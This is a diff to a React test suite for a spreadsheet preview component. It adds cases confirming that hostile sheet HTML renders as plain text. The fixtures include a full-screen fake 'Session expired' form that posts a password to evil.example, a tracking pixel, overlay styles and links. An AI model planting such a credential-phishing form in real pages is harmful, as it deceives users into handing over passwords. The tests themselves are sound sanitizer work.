@@ -56,7 +56,7 @@ afterEach(async () => {
 describe('XlsxPreview', () => {
   it('keeps a polluted prototype in the reader, shows three sheets and the chosen one cleaned', async () => {
     render(<XlsxPreview bytes={new Uint8Array([1, 2, 3])} createWorker={threadWorker(POLLUTING_READER, threads)} />, { wrapper });
-    await screen.findByRole('button', { name: 'Three' }, { timeout: 10_000 });
+    await screen.findByRole('button', { name: 'Three' });
     expect(({} as Record<string, unknown>).polluted).toBeUndefined();
     expect(Object.prototype.hasOwnProperty.call(Object.prototype, 'html')).toBe(false);
     expect(screen.getAllByRole('button').map((b) => [b.textContent, b.getAttribute('aria-pressed')])).toEqual([
@@ -71,13 +71,29 @@ describe('XlsxPreview', () => {
     expect(shown.innerHTML).not.toMatch(/onclick|onerror/);
   });
 
+  it.each([
+    ['a password form', '<table><tr><td><form action="https://evil.example/steal" style="position:fixed;inset:0"><p>Session expired</p><input type="password" name="pw"><button>Sign in</button></form></td></tr></table>', 'Session expiredSign in'],
+    ['a style sheet', '<table><tr><td><style>body{display:none}</style>styled</td></tr></table>', 'styled'],
+    ['a style attribute', '<table><tr><td style="position:fixed;inset:0;background:red">cover</td></tr></table>', 'cover'],
+    ['a remote image', '<table><tr><td><img src="https://evil.example/pixel.png">pixel</td></tr></table>', 'pixel'],
+    ['a link', '<table><tr><td><a href="https://evil.example/">link</a></td></tr></table>', 'link'],
+    ['an element id', '<table><tr><td id="root">id</td></tr></table>', 'id'],
+  ])('a sheet holding %s shows only its text in a plain table', async (_name, html, text) => {
+    const reader = `port.on('message', () => port.postMessage({ ok: true, sheets: [{ name: 'S', html: ${JSON.stringify(html)} }] }));`;
+    render(<XlsxPreview bytes={new Uint8Array([1])} createWorker={threadWorker(reader, threads)} />, { wrapper });
+    const shown = await screen.findByTestId('xlsx-sheet', undefined);
+    expect(shown.textContent).toBe(text);
+    expect(shown.querySelector('form, input, button, style, img, a, [style], [id], [href], [src]')).toBeNull();
+    expect(shown.querySelector('td')).not.toBeNull();
+  });
+
   it('notes a sheet shown only in part, and only that one', async () => {
     const reader = `port.on('message', () => port.postMessage({ ok: true, sheets: [
       { name: 'Long', html: '<table><tr><td>first rows</td></tr></table>', truncated: true },
       { name: 'Short', html: '<table><tr><td>all</td></tr></table>' },
     ] }));`;
     render(<XlsxPreview bytes={new Uint8Array([1])} createWorker={threadWorker(reader, threads)} />, { wrapper });
-    await screen.findByText(T.truncated, undefined, { timeout: 10_000 });
+    await screen.findByText(T.truncated, undefined);
     fireEvent.click(screen.getByRole('button', { name: 'Short' }));
     expect(screen.getByTestId('xlsx-sheet').textContent).toBe('all');
     expect(screen.queryByText(T.truncated)).toBeNull();
@@ -89,12 +105,12 @@ describe('XlsxPreview', () => {
     ['a crash', `port.on('message', () => { throw new Error('boom'); });`],
   ])('%s reads "Failed to render this file."', async (_name, script) => {
     render(<XlsxPreview bytes={new Uint8Array([1])} createWorker={threadWorker(script, threads)} />, { wrapper });
-    await screen.findByText(T.renderFailed, undefined, { timeout: 10_000 });
+    await screen.findByText(T.renderFailed, undefined);
   });
 
   it('a workbook without sheets has no data', async () => {
     render(<XlsxPreview bytes={new Uint8Array([1])} createWorker={threadWorker(`port.on('message', () => port.postMessage({ ok: true, sheets: [] }));`, threads)} />, { wrapper });
-    await screen.findByText(T.noData, undefined, { timeout: 10_000 });
+    await screen.findByText(T.noData, undefined);
   });
 
   it('ends a reader that never answers once the time limit passes', async () => {
